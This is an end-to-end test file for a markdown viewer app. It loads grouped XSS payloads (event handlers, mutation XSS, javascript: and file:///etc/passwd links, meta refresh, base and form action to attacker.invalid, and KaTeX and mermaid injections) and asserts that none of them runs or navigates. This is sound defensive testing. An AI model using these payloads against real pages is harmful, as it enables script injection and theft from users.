// Known attack vectors opened in the real app: each group is written into the
// shown file and arrives through the file watch, as a document would. Nothing
// may run (a canary stays unset), the page stays on its own root, and neither
// touching every element nor clicking every link may navigate, open a window
// or hand anything to the system (a stand-in browser records what it is
// given).
import assert from "node:assert/strict";
import { access, readFile, writeFile } from "node:fs/promises";
import { after, before, describe, it } from "node:test";

import { Desktop, Session, binary, sleep, titleFor, waitFor } from "./harness.mjs";

const pageRoot = "nolu://localhost/";
const PWN = "window.__pwned=1";
const EVIL = "http://attacker.invalid";

const groups = {
  "raw HTML event handlers": [
    `<img src=x onerror="${PWN}">`,
    `<svg onload="${PWN}"></svg>`,
    `<body onload="${PWN}">`,
    `<details open ontoggle="${PWN}"><summary>s</summary>x</details>`,
    `<input autofocus onfocus="${PWN}">`,
    `<div onmouseover="${PWN}" onclick="${PWN}">hover</div>`,
    `<a href="#" onclick="${PWN}">click handler</a>`,
    `<video><source onerror="${PWN}"></video>`,
    `<script>${PWN}</script>`,
    `<span id="user-content-nolu-src-x-0" onclick="${PWN}">marker lookalike</span>`,
  ],
  "mutation XSS": [
    `<noscript><p title="</noscript><img src=x onerror=${PWN}>">`,
    `<math><mtext><table><mglyph><style><img src=x onerror=${PWN}>`,
    `<svg></p><style><a id="</style><img src=1 onerror=${PWN}>">`,
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${PWN}>`,
    `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${PWN} src=1>"></path></textarea></mtext></svg></mglyph></mi></math>`,
    `<template><img src=x onerror="${PWN}"></template>`,
    `<textarea><img src=x onerror="${PWN}"></textarea>`,
    `<div><style><!--</style><img src=x onerror="${PWN}">--></div>`,
    `<!--><img src=x onerror=${PWN}>-->`,
  ],
  "javascript: and other refused links": [
    `[lower](javascript:${PWN})`,
    `[upper](JAVASCRIPT:${PWN})`,
    `[mixed](JaVaScRiPt:${PWN})`,
    `<a href="  javascript:${PWN}">leading spaces</a>`,
    `<a href="\tjavascript:${PWN}">leading tab</a>`,
    `<a href="jav&#x09;ascript:${PWN}">entity tab</a>`,
    `<a href="&#106;avascript:${PWN}">entity letter</a>`,
    `[reference][evil]\n\n[evil]: javascript:${PWN}`,
    `[vb](vbscript:msgbox(1))`,
    `<a href="data:text/html,<script>opener.${PWN}</script>">data</a>`,
    `[file](file:///etc/passwd)`,
    `<a href="//attacker.invalid/x">protocol relative</a>`,
    `<a href="/etc/passwd">absolute path</a>`,
    `<a href="nolu://localhost/other.html">own scheme</a>`,
    `<map name="m"><area shape="rect" coords="0,0,99,99" href="javascript:${PWN}"></map><img usemap="#m" src="x" alt="map">`,
  ],
  "page control, embedding and SVG": [
    `<base href="${EVIL}/">`,
    `<meta http-equiv="refresh" content="0;url=${EVIL}/refresh">`,
    `<meta http-equiv="Content-Security-Policy" content="script-src 'unsafe-inline'">`,
    `<iframe src="javascript:${PWN}"></iframe>`,
    `<iframe srcdoc="<script>parent.${PWN}</script>"></iframe>`,
    `<object data="${EVIL}/o.swf"></object>`,
    `<embed src="${EVIL}/e.swf">`,
    `<form action="${EVIL}/form"><button>send</button></form>`,
    `<button formaction="javascript:${PWN}">formaction</button>`,
    `<svg><script>${PWN}</script></svg>`,
    `<svg><a xlink:href="javascript:${PWN}"><text>svg link</text></a></svg>`,
    `<svg><foreignObject><img src=x onerror="${PWN}"></foreignObject></svg>`,
    `<math><a href="javascript:${PWN}">math link</a></math>`,
    `<div id="markdown">clobber</div><img name="getElementById"><form id="nolu"></form>`,
  ],
  "formulas and diagrams": [
    `$\\href{javascript:${PWN}}{katex href}$`,
    `$\\url{javascript:${PWN}}$`,
    `$\\htmlData{onmouseover=${PWN}}{y}$`,
    `$\\htmlId{markdown}{z}$`,
    `$<img src=x onerror=${PWN}>$`,
    `$$\n</div><img src=x onerror=${PWN}>\n$$`,
    "```mermaid\ngraph TD\n  A --> B\n  click A callback \"tip\"\n  click B \"javascript:window.__pwned=1\"\n```",
    "```mermaid\ngraph TD\n  A --> B\n  click A href \"javascript:window.__pwned=1\"\n```",
    "```mermaid\ngraph TD\n  A[\"<img src=x onerror=window.__pwned=1>\"] --> B\n```",
    `\`\`\`mermaid\n%%{init: {"securityLevel": "loose"}}%%\ngraph TD\n  A --> B\n  click A call alert()\n\`\`\``,
    "```mermaid\ngraph TD\n  A[\"<a href='javascript:window.__pwned=1'>x</a>\"]\n```",
  ],
  "headings and front matter": [
    `---\ntitle: "<img src=x onerror=${PWN}>"\n---\n# Title`,
    `# <img src=x onerror="${PWN}">`,
    `## Heading <script>${PWN}</script>`,
    `### <a href="javascript:${PWN}">link heading</a>`,
    `#### <svg onload="${PWN}"></svg>Setext below`,
    "Setext <svg onload=window.__pwned=1>\n===",
  ],
};

// Front matter only counts at the very start, so the group's marker follows it.
function documentFor(group, vectors, mark) {
  const [first, ...rest] = vectors;
  const lead = first.startsWith("---\n") ? [first, mark] : [mark, first];
  return [...lead, ...rest].join("\n\n") + "\n";
}

// Hover, focus and click every element of the article by script, and open
// every folding block.
const TOUCH_EVERYTHING = `
  const done = arguments[arguments.length - 1];
  const article = document.getElementById("markdown");
  for (const element of article.querySelectorAll("*")) {
    for (const type of ["mouseover", "mouseenter", "mousedown", "mouseup", "focus", "animationstart"]) {
      element.dispatchEvent(new Event(type, { bubbles: true }));
    }
    if (typeof element.focus === "function") element.focus();
    if (typeof element.click === "function") element.click();
  }
  for (const details of article.querySelectorAll("details")) details.open = true;
  setTimeout(() => done(null), 100);`;

// Marks the links a pointer can reach, for WebDriver to click.
const MARK_LINKS = `
  let n = 0;
  for (const link of document.querySelectorAll("#markdown a, #markdown area")) {
    const box = link.getBoundingClientRect();
    if (link.tagName === "AREA" || (box.width > 0 && box.height > 0)) link.setAttribute("data-e2e-link", String(n++));
  }
  return n;`;

const INSPECT = `
  const article = document.getElementById("markdown");
  const handlers = [...article.querySelectorAll("*")].filter((e) =>
    [...e.attributes].some((a) => a.name.toLowerCase().startsWith("on")),
  );
  const hrefs = [...article.querySelectorAll("[href], [xlink\\\\:href]")].map(
    (e) => e.getAttribute("href") ?? e.getAttribute("xlink:href"),
  );
  return {
    pwned: "__pwned" in window ? String(window.__pwned) : "unset",
    baseURI: document.baseURI,
    location: location.href,
    forbidden: article.querySelectorAll("script, iframe, object, embed, base, meta, link, style, form, svg:not(.icon)").length,
    // Only the page's own content policy.
    metaInDocument: [...document.querySelectorAll("meta[http-equiv]")].map((m) => m.parentElement.tagName + " " + m.httpEquiv),
    strayMath: [...article.querySelectorAll("math")].filter((m) => !m.closest(".katex-mathml")).length,
    handlers: handlers.map((e) => e.outerHTML.slice(0, 80)),
    badHrefs: hrefs.filter((h) => /^\\s*(javascript|vbscript|data|file):/i.test(h ?? "")),
    outlineMarkup: document.querySelectorAll("#outline-items a *").length,
    articleFound: document.getElementById("markdown") === article && article.tagName === "ARTICLE",
  };`;

describe("attack vectors in the app", { timeout: 240_000 }, () => {
  let desktop, driver, session, file, launched;

  before(async () => {
    await access(binary);
    desktop = await Desktop.start();
    launched = await desktop.catchExternalLinks();
    driver = await desktop.startDriver();
    file = await desktop.writeDocument("attack.md", "# 等待\n");
    session = await Session.create(driver.url, [file]);
    await waitFor(async () => (await session.pageText()).includes("等待"), { what: "the first document" });
    // The canary is read from the page's own global, which the page's scripts share.
    assert.equal(await session.execute(`window.__pwned = 1; const v = String(window.__pwned); delete window.__pwned; return v`), "1");
  });

  after(async () => {
    await session?.delete();
    await desktop?.stop();
  });

  let round = 0;
  for (const [group, vectors] of Object.entries(groups)) {
    it(`${group}: nothing runs, navigates or leaves the app`, { timeout: 60_000 }, async (t) => {
      const mark = `group-${++round}-${Math.random().toString(36).slice(2, 8)}`;
      await writeFile(file, documentFor(group, vectors, mark));
      await waitFor(async () => (await session.pageText()).includes(mark), { what: `the group's marker ${mark}` });
      // Formulas typeset and diagrams drawn (or refused) before touching them.
      await waitFor(
        () =>
          session.execute(`
            const article = document.getElementById("markdown");
            return !article.querySelector(".math-source:not(.math-error)") &&
              ![...article.querySelectorAll(".diagram-view")].some((v) => v.textContent === "正在绘制图表…");`),
        { timeout: 30_000, what: "formulas and diagrams finished" },
      );

      await session.executeAsync(TOUCH_EVERYTHING);
      const count = await session.execute(MARK_LINKS);
      for (const link of await session.findAll("[data-e2e-link]")) {
        try {
          await session.click(link);
        } catch (error) {
          // A link under another element cannot take a pointer click; the
          // script above has clicked it already.
          if (!/intercepted|not interactable/i.test(error.message)) throw error;
        }
        assert.equal(await session.url(), pageRoot);
      }
      t.diagnostic(`${count} links clicked`);
      // Whatever a click handed to the system would take a moment to arrive.
      await sleep(700);

      const view = await session.execute(INSPECT);
      assert.equal(view.pwned, "unset", "the canary was set");
      assert.equal(view.location, pageRoot);
      assert.equal(view.baseURI, pageRoot);
      assert.equal(view.forbidden, 0);
      assert.deepEqual(view.metaInDocument, ["HEAD Content-Security-Policy"]);
      assert.equal(view.strayMath, 0);
      assert.deepEqual(view.handlers, []);
      assert.deepEqual(view.badHrefs, []);
      assert.equal(view.outlineMarkup, 0);
      assert.equal(view.articleFound, true);
      assert.equal(await session.url(), pageRoot);
      assert.equal(await readFile(launched, "utf8"), "", "a link reached the system");
      assert.ok(
        (await desktop.appWindows()).some((w) => w.title === titleFor("attack.md")),
        "the window still shows the document",
      );
      if (group.startsWith("javascript:")) assert.ok(count >= 10, `only ${count} links could be clicked`);
    });
  }
});
